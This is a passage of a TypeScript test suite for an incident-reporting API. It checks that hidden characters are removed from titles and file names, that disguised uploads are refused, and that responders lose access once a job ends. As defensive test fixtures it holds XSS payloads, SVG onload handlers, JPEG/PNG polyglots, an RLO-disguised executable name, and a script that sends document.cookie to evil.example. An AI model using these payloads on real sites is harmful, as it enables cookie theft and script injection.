  ])('removes %s on the way in', async (_label, body, field, stored) => {
    const sent = await report(body);
    expect(sent.status).toBe(201);
    expect(sent.body[field]).toBe(stored);
    // Read back in a second request, so the text is known to be stored in this form and not just
    // tidied up in the first answer.
    const read = await server.call('GET', `/incidents/${sent.body.id}`, { token: amina });
    expect(read.body[field]).toBe(stored);
  });

  it('measures a title after the hidden characters are gone', async () => {
    // Five characters, all of them hidden, so nothing is left to show. Measured before the
    // removal, the title would have counted as five characters long.
    const res = await report({ title: '\u202e\u202e\u202e\u0000\u0000' });
    expect([res.status, res.body.error.code]).toEqual([400, 'validation_error']);
  });

  it.each([
    ['a right-to-left override', 'scene\u202egpj.exe', 'scenegpj.exe'],
    ['a NUL, an escape and a tab', 'a\u0000b\u001b\tc.png', 'ab c.png'],
    ['direction isolates', '\u2067photo\u2069.png', 'photo.png'],
  ])('removes %s from an evidence file name', async (_label, name, stored) => {
    const incident = (await report({})).body.id;
    const fd = new FormData();
    fd.append('file', new Blob([PIXEL_PNG], { type: 'image/png' }), name);
    const res = await server.call('POST', `/incidents/${incident}/evidence`, { token: amina, raw: fd });
    expect([res.status, res.body.fileName]).toEqual([201, stored]);
    const listed = await server.call('GET', `/incidents/${incident}/evidence`, { token: amina });
    expect(listed.body.map((e: { fileName: string }) => e.fileName)).toEqual([stored]);
  });
});

const ascii = (text: string) => [...text].map((c) => c.charCodeAt(0));
/** A file of `size` bytes that opens with `head`. */
function file(head: number[], size = 64): Uint8Array<ArrayBuffer> {
  // `head` is never cut: if it is longer than `size`, the file grows to fit it. The explicit
  // ArrayBuffer gives the array the type that `Blob` accepts.
  const out = new Uint8Array(new ArrayBuffer(Math.max(size, head.length)));
  out.set(head);
  // The filler follows a fixed pattern, so the file has the same bytes on each run.
  for (let i = head.length; i < out.length; i++) out[i] = (i * 13) % 256;
  return out;
}
const PNG_SIGNATURE = [0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a];
/**
 * The opening of an ISO media file: a four-byte length, 'ftyp', the brand and four more bytes, 16
 * in all. In these tests the brand is what tells the video ('isom') from the photo ('heic').
 */
const box = (brand: string) => [0, 0, 0, 0x18, ...ascii('ftyp'), ...ascii(brand), 0, 0, 0, 0];

describe('evidence that is no photo', () => {
  let server: TestServer;
  let amina: string;
  let incidentId: string;

  beforeAll(async () => {
    server = await startTestServer();
    amina = await server.signIn(PHONES.amina);
    incidentId = (
      await server.call('POST', '/incidents', { token: amina, body: { category: 'fire', lat: -1.28, lng: 36.82 } })
    ).body.id;
  });
  afterAll(() => server.close());

  // The file name and the type are whatever the caller claims, independent of the bytes, so a test
  // can make them disagree.
  const upload = (data: Uint8Array<ArrayBuffer>, name: string, type: string) => {
    const fd = new FormData();
    fd.append('file', new Blob([data], { type }), name);
    fd.append('kind', 'image');
    return server.call('POST', `/incidents/${incidentId}/evidence`, { token: amina, raw: fd });
  };
  const evidence = async () => (await server.call('GET', `/incidents/${incidentId}/evidence`, { token: amina })).body;

  it.each([
    ['a page with a script, claimed a JPEG', ascii('<html><script>alert(document.cookie)</script>'), 'image/jpeg'],
    [
      'an SVG, which can carry a script',
      ascii('<svg xmlns="http://www.w3.org/2000/svg" onload="x()">'),
      'image/svg+xml',
    ],
    ['a PDF claimed a PNG', ascii('%PDF-1.7\n'), 'image/png'],
    ['a GIF', ascii('GIF89a'), 'image/gif'],
    ['a program', [0x7f, ...ascii('ELF'), 2, 1, 1], 'application/octet-stream'],
    ['a RIFF file that is no WebP', [...ascii('RIFF'), 0, 0, 0, 0, ...ascii('WAVE')], 'image/webp'],
    ['an MP4 video', box('isom'), 'image/heic'],
    ['a JPEG cut after its first two bytes', [0xff, 0xd8], 'image/jpeg'],
  ])('refuses %s with 415 and keeps nothing', async (_label, head, type) => {
    const before = readdirSync(server.evidenceDir).length;
    // A head shorter than three bytes is sent as it is. Padding it to 64 like the others would
    // turn the JPEG cut after two bytes into a longer file and test something else.
    const res = await upload(file(head, head.length < 3 ? head.length : 64), 'scene.jpg', type);
    expect(res.status).toBe(415);
    expect(res.body).toEqual({ error: { code: 'unsupported_media_type', message: expect.any(String) } });
    // Counts the files on disk, since a rejected upload could leave its file behind without
    // appearing in any list.
    expect(readdirSync(server.evidenceDir)).toHaveLength(before);
    expect((await evidence()).map((e: { id: string }) => e.id)).not.toContain(res.body.id);
  });

  // A photo's first bytes over something else: the first bytes alone would pass these.
  const page = ascii('<!doctype html><html><body><script>fetch("//evil.example/"+document.cookie)</script>');
  const svg = ascii('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"><rect/></svg>');
  it.each([
    ['JPEG bytes over a web page', [0xff, 0xd8, 0xff, 0xe0, ...page], 'image/jpeg'],
    ['JPEG bytes over an SVG', [0xff, 0xd8, 0xff, 0xdb, ...svg], 'image/jpeg'],
    ['a PNG signature over a web page', [...PNG_SIGNATURE, ...page], 'image/png'],
    ['a PNG signature over an SVG', [...PNG_SIGNATURE, ...svg], 'image/png'],
    ['a WebP header over a web page', [...ascii('RIFF'), 0x24, 0, 0, 0, ...ascii('WEBPVP8 '), ...page], 'image/webp'],
    ['a HEIC box over an SVG', [...box('heic'), ...svg], 'image/heic'],
    ['a JPEG whose frame says it has no size', [...jpeg(64, 7, 0, 0)], 'image/jpeg'],
  ])('refuses %s with 415 and keeps nothing', async (label, bytes, type) => {
    const before = readdirSync(server.evidenceDir).length;
    // Sent at its own length without filler, so what follows the photo's first bytes is the page
    // or drawing itself. The label serves as file name, which lets the listing below be searched
    // for exactly this upload.
    const res = await upload(file(bytes, bytes.length), `${label}.jpg`, type);
    expect([res.status, res.body.error?.code]).toEqual([415, 'unsupported_media_type']);
    expect(readdirSync(server.evidenceDir)).toHaveLength(before);
    expect((await evidence()).map((e: { fileName: string }) => e.fileName)).not.toContain(`${label}.jpg`);
  });

  it.each([
    ['a JPEG', jpeg(), 'image/jpeg'],
    ['a PNG', PIXEL_PNG, 'image/png'],
    ['an extended WebP', webp(), 'image/webp'],
    ['a lossy WebP', lossyWebp(), 'image/webp'],
    ['a HEIC photo', isoImage('heic'), 'image/heic'],
    ['a HEIF image', isoImage('mif1'), 'image/heif'],
  ])('takes %s under the type its content shows, whatever the sender claimed', async (_label, data, shown) => {
    // The name has no extension and the claimed type is a web page, so the type in the answer can
    // only come from the bytes. The copy into a new Uint8Array gives `upload` the array type it
    // asks for.
    const res = await upload(new Uint8Array(data), 'photo', 'text/html');
    expect(res.status).toBe(201);
    expect(res.body.mimeType).toBe(shown);
  });
});

describe('a responder whose job has ended', () => {
  let server: TestServer;
  let amina: string;
  let brian: string;
  let carol: string;

  beforeAll(async () => {
    server = await startTestServer();
    // The sign-ins run side by side, but `Promise.all` keeps the order of its input, so the tokens
    // land in the right variables.
    [amina, brian, carol] = await Promise.all([PHONES.amina, PHONES.brian, PHONES.carol].map((p) => server.signIn(p)));
  });
  afterAll(() => server.close());

  /** A fresh incident of Amina's assigned to Brian's brigade, walked through `steps`. */
  async function jobAfter(steps: { path: 'respond' | 'status'; body: unknown }[]): Promise<string> {
    const incident = await server.call('POST', '/incidents', {
      token: amina,
      body: { category: 'fire', lat: -1.28, lng: 36.82 },
    });
    // Takes the first eligible organization and relies on it being the responder's own; otherwise
    // his steps below would not be answered 200.
    const [brigade] = (
      await server.call('GET', `/incidents/${incident.body.id}/eligible-organizations`, { token: carol })
    ).body;
    const assigned = await server.call('POST', `/incidents/${incident.body.id}/assignments`, {
      token: carol,
      body: { organizationId: brigade.id },
    });
    // One after another, because each step builds on the state the previous one left. Insisting on
    // 200 makes sure the job really is in the state named by the test before access to it is
    // judged.
    for (const step of steps) {
      const res = await server.call('POST', `/assignments/${assigned.body.id}/${step.path}`, {
        token: brian,
        body: step.body,
      });
      expect(res.status).toBe(200);
    }
    return incident.body.id as string;
  }

  const accept = { path: 'respond', body: { accept: true } } as const;
  // `as const` keeps 'status' a literal type, which `jobAfter` requires for `path`.
  const to = (status: string) => ({ path: 'status', body: { status } }) as const;

  // Starts all three reads at once and returns their promises; the caller has to await them. The
  // incident, its evidence and the tracking must agree, so that none stays open after the others
  // have closed.
  const reads = (id: string) => [
    server.call('GET', `/incidents/${id}`, { token: brian }),
    server.call('GET', `/incidents/${id}/evidence`, { token: brian }),
    server.call('GET', `/incidents/${id}/responder-location`, { token: brian }),
  ];

  // The first four rows are live jobs, the last three have ended by refusal, withdrawal or
  // completion. An ended job gives 404 and not 403, so the incident looks to the responder as if
  // it did not exist.
  it.each([
    ['offered', 200, []],
    ['accepted', 200, [accept]],
    ['on the way', 200, [accept, to('en_route')]],
    ['on scene', 200, [accept, to('en_route'), to('arrived')]],
    ['declined', 404, [{ path: 'respond', body: { accept: false, reason: 'Declined' } }]],
    ['withdrawn', 404, [accept, to('cancelled')]],
    ['resolved', 404, [accept, to('en_route'), to('arrived'), to('resolved')]],
  ] as const)('answers a responder whose job is %s with %i on the incident', async (_label, status, steps) => {
    // `as const` makes the steps readonly, so they are spread into a new array that `jobAfter` can
    // accept.
    const id = await jobAfter([...steps]);
    for (const res of await Promise.all(reads(id))) expect(res.status).toBe(status);
    const fd = new FormData();
    fd.append('file', new Blob([jpeg()], { type: 'image/jpeg' }), 'scene.jpg');
    const upload = await server.call('POST', `/incidents/${id}/evidence`, { token: brian, raw: fd });
    // Adding evidence follows the same rule as reading: 201 while the job is live, 404 once it has
    // ended.
    expect(upload.status).toBe(status === 200 ? 201 : 404);
    // The job stays in the list as history; where the incident lies only while the job is live.
    const mine = (await server.call('GET', '/assignments/mine', { token: brian })).body as {
      incident: { id: string; ref: string; title: string; lat?: number; lng?: number };
    }[];
    // Looked up by incident, because the server is shared and the list also holds the jobs of the
    // rows that ran before.
    const job = mine.find((a) => a.incident.id === id)!;
    expect(job.incident).toMatchObject({ ref: expect.stringMatching(/^NK-/), title: expect.any(String) });
    // For an ended job the coordinates must be absent altogether; a field that is present but null
    // would fail too.
    if (status === 200) expect(job.incident).toMatchObject({ lat: -1.28, lng: 36.82 });
    else for (const field of ['lat', 'lng']) expect(job.incident).not.toHaveProperty(field);
    // The reporter keeps her own incident whatever became of the job.
    expect((await server.call('GET', `/incidents/${id}`, { token: amina })).status).toBe(200);
  });
});
